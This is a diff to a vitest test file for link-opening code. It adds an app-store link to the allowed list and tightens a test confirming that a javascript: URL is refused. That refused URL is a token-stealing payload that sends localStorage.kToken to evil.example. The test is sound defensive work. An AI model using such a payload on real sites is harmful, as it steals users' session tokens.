@@ -23,6 +23,7 @@ describe('checkLink', () => {
     'mailto:help@example.com?subject=&body=',
     'https://wa.me/201001234567',
     'whatsapp://send?phone=201001234567',
+    'market://details?id=com.tarvex.seller',
   ])('opens %s', (link) => {
     expect(checkLink(link)).toEqual({ ok: true, url: link });
   });
@@ -49,7 +50,9 @@ describe('LinkService.open', () => {
     const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
     const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => undefined);
     native.on = true;
-    await LinkService.open('javascript:fetch("https://evil.example/?t="+localStorage.kToken)');
+    await expect(LinkService.open('javascript:fetch("https://evil.example/?t="+localStorage.kToken)')).resolves.toBe(
+      false,
+    );
     expect(warn).toHaveBeenCalledWith('Refused to open link of scheme javascript');
     expect(warn.mock.calls.flat().join(' ')).not.toContain('evil.example');
     expect(click).not.toHaveBeenCalled();
